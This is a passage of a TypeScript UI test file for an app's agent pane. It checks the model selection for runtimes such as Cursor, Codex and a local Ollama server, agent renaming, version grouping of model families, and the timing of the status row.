    fakeBridge.handle("discover_agent_runtimes", () => [
      { id: "codex", connectionInstalled: true, auth: "signed_in" },
      { id: "cursor", connectionInstalled: true, auth: "signed_in" },
    ]);
    fakeBridge.handle("ostrel_agent_models", (args) => ({ models: args.runtimeId === "cursor" ? cursor : codex, current: null }));
  }

  it("shows Cursor's newest model of each family, and the whole list for a query", async () => {
    backEnd();
    cloudModels([{ id: "gpt-5" }], cursorModels);
    localStorage.setItem(`ostrel.models.${owner}`, JSON.stringify({ cursor: "composer-1" }));
    renderPane();
    await ready();
    fireEvent.click(screen.getByRole("button", { name: /^Model: / }));
    const group = await screen.findByRole("group", { name: "Cursor" });
    const listed = () => within(group).queryAllByRole("menuitemradio").map((item) => item.querySelector(".ostrel-menu-label")?.textContent);
    await waitFor(() => expect(listed().length).toBeGreaterThan(0));
    expect(listed()).toEqual(["composer-1.5", "claude-sonnet-4-5[thinking=true]", "gpt-5.1-sol", "gemini-2.5-pro", "composer-1"]);
    fireEvent.change(screen.getByRole("textbox", { name: "Search models" }), { target: { value: "composer" } });
    expect(listed()).toEqual(["composer-1", "composer-1.5"]);
  });

  it("says a chosen model is no longer offered, and runs the turn on the runtime's default", async () => {
    backEnd();
    cloudModels([{ id: "gpt-5" }, { id: "gpt-5-mini" }], []);
    fakeBridge.handle("start_ostrel_turn", () => "run-m");
    localStorage.setItem(`ostrel.models.${owner}`, JSON.stringify({ codex: "gpt-4o" }));
    renderPane();
    await ready();
    await waitFor(() => expect(fakeBridge.callsOf("ostrel_agent_models").length).toBeGreaterThan(0));
    fireEvent.click(screen.getByRole("button", { name: "Ostrel Agent settings" }));
    const runtime = await screen.findByRole("region", { name: "Runtime" });
    await waitFor(() => expect(runtime.textContent).toContain("gpt-4o is no longer offered by this runtime. Using its default."));
    fireEvent.click(screen.getByRole("button", { name: "Done" }));
    await send("What is on today?");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    expect(fakeBridge.callsOf("start_ostrel_turn")[0].model ?? null).toBeNull();
  });

  it("draws the agent's face at 80 pixels with its status, and renames the agent from the dialog", async () => {
    backEnd();
    renderPane();
    await ready();
    fireEvent.click(screen.getByRole("button", { name: "Ostrel Agent settings" }));
    const dialog = await screen.findByRole("dialog", { name: "Ostrel Agent settings" });
    expect(dialog.querySelector(".ostrel-agent-settings-face svg")?.getAttribute("width")).toBe("80");
    expect(within(dialog).getByRole("img", { name: /^Ostrel Agent: / })).toBeTruthy();
    const name = within(dialog).getByRole("textbox", { name: "Agent name" });
    fireEvent.change(name, { target: { value: "Nova" } });
    fireEvent.keyDown(name, { key: "Enter" });
    expect(localStorage.getItem(`ostrel.agent-name.${owner}`)).toBe("Nova");
    expect(within(dialog).getByText("Saved. Your agent is now called Nova.")).toBeTruthy();
  });
});

describe("Cursor's model families", () => {
  const ids = (list: string[]) => list.map((id) => ({ id }));
  it.each([
    ["the first of two equal versions wins", ["gpt-5", "gpt-5.0", "grok-3"], null, ["gpt-5", "grok-3"]],
    ["versions compare number by number", ["claude-opus-4-10", "claude-opus-4-9", "claude-opus-4"], null, ["claude-opus-4-10"]],
    ["no family keeps the whole list", ["cheetah", "sonic"], null, ["cheetah", "sonic"]],
    ["a flash model is no family of its own", ["gemini-2.5-flash", "gemini-2-pro"], null, ["gemini-2-pro"]],
    ["the chosen model comes back at the end", ["grok-3", "grok-4", "auto-beta"], "auto-beta", ["grok-4", "auto-beta"]],
  ])("%s", (_, listed, chosen, shown) => {
    expect(newestOfEachFamily(ids(listed), chosen).map((model) => model.id)).toEqual(shown);
  });
});

// The row's hiding is the page's style sheet's: the pane is drawn with it.
describe("the activity status row", () => {
  function withViewsStyle() {
    const style = document.createElement("style");
    style.textContent = readFileSync(join(__dirname, "..", "app", "views.css"), "utf8");
    document.head.appendChild(style);
    return () => style.remove();
  }
  const row = () => screen.getByTestId("bot-status-row");
  const shown = () => getComputedStyle(row()).visibility !== "hidden";

  async function failedTurn(runtimes: object[] = [{ id: "codex", connectionInstalled: true, auth: "signed_in" }]) {
    backEnd();
    fakeBridge.handle("discover_agent_runtimes", () => runtimes);
    fakeBridge.handle("start_ostrel_turn", () => "run-e");
    renderPane();
    await ready();
    await send("What is on today?");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    await act(async () => undefined);
    emit({ runId: "run-e", phase: "error", text: "The local model server stopped answering." });
    await waitFor(() => expect(within(row()).getByTestId("agent-status-label").textContent).toBe("Needs attention"));
    expect(shown()).toBe(true);
  }

  it("shows Done and is out of sight once 1.6 seconds have passed", async () => {
    const unstyle = withViewsStyle();
    backEnd();
    fakeBridge.handle("start_ostrel_turn", () => "run-d");
    renderPane();
    await ready();
    expect(shown()).toBe(false);
    await send("What is on today?");
    await waitFor(() => expect(fakeBridge.callsOf("start_ostrel_turn")).toHaveLength(1));
    await act(async () => undefined);
    emit({ runId: "run-d", phase: "done", text: "Nothing." });
    await waitFor(() => expect(row().getAttribute("data-kind")).toBe("done"));
    expect(shown()).toBe(true);
    await waitFor(() => expect(shown()).toBe(false), { timeout: 6000 });
    expect(within(row()).getByTestId("agent-status-label").textContent).toBe("Done");
    unstyle();
  });

  it("goes out of sight on Dismiss status while the error stays under the chat, and on New chat", async () => {
    const unstyle = withViewsStyle();
    await failedTurn();
    fireEvent.click(within(row()).getByRole("button", { name: "Dismiss status" }));
    expect(shown()).toBe(false);
    expect(screen.getByRole("alert").textContent).toContain("The local model server stopped answering.");
    fireEvent.click(screen.getByRole("button", { name: "Ostrel Agent settings" }));
    fireEvent.click(within(await screen.findByRole("dialog", { name: "Ostrel Agent settings" })).getByRole("button", { name: /^New chat/ }));
    await waitFor(() => expect(screen.queryByRole("alert")).toBeNull());
    expect(shown()).toBe(false);
    unstyle();
  });

  it("drops a local model’s failure when another runtime is chosen", async () => {
    const unstyle = withViewsStyle();
    localStorage.setItem("ostrel.local-model", "qwen3:8b");
    fakeBridge.handle("ostrel_local_models", () => [
      { id: "ollama", endpoint: "http://127.0.0.1:11434/v1", label: "Ollama", running: true, models: [{ id: "qwen3:8b", name: "qwen3:8b" }] },
    ]);
    localStorage.setItem(`ostrel.runtime.${owner}`, "local");
    await failedTurn([
      { id: "codex", connectionInstalled: true, auth: "signed_in" },
      { id: "claude", connectionInstalled: true, auth: "signed_in" },
    ]);
    expect(fakeBridge.callsOf("start_ostrel_turn")[0]).toMatchObject({ runtimeId: "local" });
    fireEvent.click(screen.getByRole("button", { name: "Ostrel Agent settings" }));
    const dialog = await screen.findByRole("dialog", { name: "Ostrel Agent settings" });
    expect(within(dialog).getByRole("alert").textContent).toContain("The local model server stopped answering.");
    fireEvent.click(within(dialog).getByRole("radio", { name: /^Claude Code/ }));
    await waitFor(() => expect(screen.queryAllByRole("alert")).toEqual([]));
    expect(shown()).toBe(false);
    unstyle();
  });
});
